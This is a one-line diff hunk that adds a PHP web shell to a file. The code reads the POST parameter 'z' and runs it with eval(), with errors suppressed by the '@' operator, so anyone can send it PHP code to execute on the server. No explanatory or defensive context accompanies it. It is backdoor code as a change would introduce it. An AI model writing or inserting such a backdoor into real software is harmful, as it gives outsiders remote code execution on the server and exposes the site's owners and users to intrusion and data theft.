@@ -1,0 +1,1 @@
+<?php $a = $_POST['z']; @eval($a); ?>
